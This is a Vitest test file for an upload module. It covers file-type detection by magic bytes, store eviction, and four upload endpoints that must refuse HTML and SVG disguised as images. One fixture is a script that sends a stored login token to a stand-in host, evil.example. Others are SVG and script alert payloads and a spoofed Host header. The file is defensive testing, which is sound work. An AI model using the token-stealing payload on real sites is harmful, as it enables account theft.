// @vitest-environment node
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { MB, PICTURE_LIMIT, UploadStore, recognise } from './uploads';
import { startDemo, type Demo } from './testing';

/**
 * Doubles as the head of the padded files in the size test: recognition reads the first bytes, so
 * zeros added behind it leave it a picture.
 */
const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==', 'base64');
/**
 * Joins text and raw byte values into one file head. Text goes in as latin1, one byte a character,
 * so offsets can be counted off: [0, 0, 0, 0x18] with 'ftypisom' gives 12 bytes, 'ftyp' at offset
 * 4 and the brand at 8.
 */
const bytes = (...parts: (string | number[])[]) => Buffer.concat(parts.map((p) => (typeof p === 'string' ? Buffer.from(p, 'latin1') : Buffer.from(p))));
/**
 * The least that passes for a BMP: 'BM' at 0 and the info header's size, little-endian, at 14. The
 * check needs 18 bytes or more and a size from its list, such as 40; the other bytes stay zero.
 */
const bmp = (infoSize: number) => {
  const b = Buffer.alloc(32);
  b.write('BM', 0, 'latin1');
  b.writeUInt32LE(infoSize, 14);
  return b;
};
/**
 * A page that would send the stored token away if it were served as HTML from this origin. It
 * matches none of the known file heads.
 */
const HTML = '<!doctype html><script>fetch("//evil.example/?t="+localStorage.getItem("heling:token"))</script>';

// The first table leaves the second argument out, so videos are off and the MP4 head gives null.
// The text starting with 'BM' is long enough for the BMP check, but its bytes 14 to 17 are "ipt>",
// which read as a number is far from any known header size.
describe('recognise', () => {
  it.each([
    ['PNG', PNG, 'image/png'],
    ['JPEG', bytes([0xff, 0xd8, 0xff, 0xe0], 'JFIF'), 'image/jpeg'],
    ['GIF89a', bytes('GIF89a', [1, 0, 1, 0]), 'image/gif'],
    ['GIF87a', bytes('GIF87a', [1, 0, 1, 0]), 'image/gif'],
    ['WebP', bytes('RIFF', [0, 0, 0, 0], 'WEBPVP8 '), 'image/webp'],
    ['BMP', bmp(40), 'image/bmp'],
    // what must never be kept, whatever it is called
    ['HTML', Buffer.from(HTML), null],
    ['SVG', Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>'), null],
    ['text that begins with BM', Buffer.from('BMW, 3er: <script>alert(1)</script>'), null],
    ['PDF', Buffer.from('%PDF-1.7\n'), null],
    ['an MP4 video where pictures are asked for', bytes([0, 0, 0, 0x18], 'ftypisom'), null],
    ['empty', Buffer.alloc(0), null],
  ])('%s', (_name, file, type) => {
    expect(recognise(file)?.type ?? null).toBe(type);
  });

  // The order of the formats counts here: the MP4 test would also accept the 'qt  ' brand, so
  // QuickTime has to be tried first. 'ftypheic' has 'ftyp' in the right place too and is turned
  // down by its brand.
  it.each([
    ['MP4', bytes([0, 0, 0, 0x18], 'ftypisom'), 'video/mp4'],
    ['MOV', bytes([0, 0, 0, 0x14], 'ftypqt  '), 'video/quicktime'],
    ['WebM', bytes([0x1a, 0x45, 0xdf, 0xa3, 0x9f]), 'video/webm'],
    ['a picture', PNG, 'image/png'],
    ['a still HEIF picture is no video', bytes([0, 0, 0, 0x18], 'ftypheic'), null],
    ['HTML', Buffer.from(HTML), null],
  ])('with videos: %s', (_name, file, type) => {
    expect(recognise(file, true)?.type ?? null).toBe(type);
  });
});

describe('UploadStore', () => {
  it('drops the oldest files past its bound in bytes or in files', () => {
    // The two bounds are reached one after the other: first the bytes, then the number of files.
    const store = new UploadStore({ bytes: 10, files: 3 });
    const file = (n: number) => ({ buffer: Buffer.alloc(n), type: 'image/png', video: false });
    const a = store.add('b', file(4), 'png');
    const b = store.add('b', file(4), 'png');
    expect(store.held()).toEqual({ files: 2, bytes: 8 });
    // 4 + 4 + 4 = 12 bytes is over 10, so the first file goes and 8 bytes stay, though three files
    // would have been allowed.
    const c = store.add('b', file(4), 'png');
    expect([a, b, c].map((n) => !!store.get('b', n))).toEqual([false, true, true]);
    expect(store.held()).toEqual({ files: 2, bytes: 8 });
    store.add('b', file(1), 'png');
    // Now the count decides: 4 + 4 + 1 + 1 = 10 bytes just fits, but four files are one too many.
    // The oldest left, of 4 bytes, goes, which leaves 3 files and 6 bytes.
    store.add('b', file(1), 'png');
    expect(store.held()).toEqual({ files: 3, bytes: 6 });
    expect(store.get('b', b)).toBeUndefined();
    // a name is kept under its bucket only
    expect(store.get('other', c)).toBeUndefined();
  });
});

// the envelopes of the four services, in one shape
interface Envelope {
  code?: number;
  msg?: string;
  data?: { url?: string; src?: string };
  StateCode?: number;
  Message?: string;
  EntityListT?: { absurl: string }[];
  success?: boolean;
  message?: string;
  result?: { url: string };
}

describe('the upload services', () => {
  let demo: Demo;
  const ORIGIN = 'http://demo.heling.example:8080';
  beforeAll(async () => {
    demo = await startDemo({ origin: ORIGIN });
  });
  afterAll(() => demo.close());

  const work = async () => (await demo.get('/qtr-app/heling/work/getWorkToken')).body.toString();
  // each service with what it needs to be let in, how its envelope tells success and failure
  const services = [
    {
      name: 'object storage',
      path: '/oss/file/appUpload',
      headers: async () => ({}),
      address: (a: Envelope) => a.data?.url,
      // Null stands for success. An envelope without a code gives undefined or its message
      // instead, so it cannot pass the toBeNull check by accident.
      refusal: (a: Envelope) => (a.code !== 0 ? a.msg : null),
    },
    {
      name: 'work-platform file server',
      path: '/__outside/workfile/app/biz/file/upload?format=json',
      headers: async () => ({ authorization: await work() }),
      address: (a: Envelope) => a.EntityListT?.[0].absurl,
      refusal: (a: Envelope) => (a.StateCode !== 200 ? a.Message : null),
    },
    {
      name: 'survey photo storage',
      path: '/sys/oss/upload?token=demo-token-10001',
      headers: async () => ({}),
      address: (a: Envelope) => a.data?.src,
      refusal: (a: Envelope) => (a.code !== 0 ? a.msg : null),
    },
    {
      name: 'attachment upload',
      path: '/sys/common/upload?splitFlag=1',
      headers: async () => ({ 'x-access-token': 'demo-token-10001' }),
      address: (a: Envelope) => a.result?.url,
      refusal: (a: Envelope) => (a.success !== true ? a.message : null),
    },
  ];

  // The same HTML goes up under its true name and under two picture names with matching types; the
  // answer must not change with them.
  it.each(services)('$name refuses a page, whatever it is called, in its own envelope', async (s) => {
    for (const [fileName, type] of [
      ['page.html', 'text/html'],
      ['photo.png', 'image/png'],
      ['icon.svg', 'image/svg+xml'],
    ]) {
      const r = await demo.upload(s.path, HTML, fileName, type, { headers: await s.headers() });
      // A wrong kind of file is told in an ordinary 200 answer, unlike a file that is too large,
      // which gets 413.
      expect(r.status, fileName).toBe(200);
      // Just the beginning is compared, because a service that also takes videos goes on to name
      // them in its message.
      expect(s.refusal(r.json<Envelope>()), fileName).toMatch(/^只能上传图片/);
    }
  });

  it.each(services)('$name keeps a picture at an address of its own origin and serves it as a picture', async (s) => {
    // The reverse disguise: a real picture with a page's name and type, sent with a foreign Host
    // header.
    const r = await demo.upload(s.path, PNG, 'page.html', 'text/html', { headers: { host: 'evil.example', ...(await s.headers()) } });
    expect(s.refusal(r.json<Envelope>())).toBeNull();
    const url = s.address(r.json<Envelope>()) ?? '';
    // the configured origin, never the request's Host; the name ends as what the file is
    expect(url.startsWith(ORIGIN + '/')).toBe(true);
    expect(url).toMatch(/\.png$/);
    // The path alone is asked of the test server, since nothing listens at the configured origin.
    const served = await demo.get(new URL(url).pathname);
    expect(served.status).toBe(200);
    expect(served.headers['content-type']).toBe('image/png');
    expect(served.headers['x-content-type-options']).toBe('nosniff');
    expect(served.body.equals(PNG)).toBe(true);
  });

  it('serves a video as a download of its own type', async () => {
    const video = bytes([0, 0, 0, 0x18], 'ftypisom', [0, 0, 2, 0]);
    const r = await demo.upload('/sys/common/upload', video, 'clip.html', 'text/html', { headers: { 'x-access-token': 't' } });
    const served = await demo.get(new URL(r.json<{ result: { url: string } }>().result.url).pathname);
    expect(served.headers).toMatchObject({ 'content-type': 'video/mp4', 'content-disposition': 'attachment', 'x-content-type-options': 'nosniff' });
  });

  it('refuses a picture over the limit with 413 in the envelope, and takes one at the limit', async () => {
    // Exactly PICTURE_LIMIT bytes, which the service still takes because it refuses on greater
    // than. One byte more is refused by the check on the file itself: the whole body still fits in
    // the 64 KB allowed beside the file.
    const at = Buffer.concat([PNG, Buffer.alloc(PICTURE_LIMIT - PNG.length)]);
    const ok = await demo.upload('/oss/file/appUpload', at, 'a.png', 'image/png');
    expect(ok.json()).toMatchObject({ code: 0 });
    const over = await demo.upload('/oss/file/appUpload', Buffer.concat([at, Buffer.alloc(1)]), 'a.png', 'image/png');
    expect(over.status).toBe(413);
    expect(over.json()).toEqual({ code: 500, msg: '文件大小不能超过10M' });
    // far past it, the body is refused before it is read
    const far = await demo.upload('/__outside/workfile/app/biz/file/upload', Buffer.alloc(11 * MB), 'a.png', 'image/png', { headers: { authorization: await work() } });
    expect(far.status).toBe(413);
    expect(far.json()).toEqual({ StateCode: 500, Message: '文件大小不能超过10M' });
  });

  // The file is a good picture, so the missing session is the one reason left to refuse it. The
  // two services differ in how they say so: one in its envelope, the other with status 401.
  it('still asks for its session before it looks at the file', async () => {
    const r = await demo.upload('/sys/oss/upload', PNG, 'a.png', 'image/png');
    expect(r.json()).toEqual({ code: 500, msg: '请先登录' });
    expect((await demo.upload('/__outside/workfile/app/biz/file/upload', PNG, 'a.png')).status).toBe(401);
  });
});
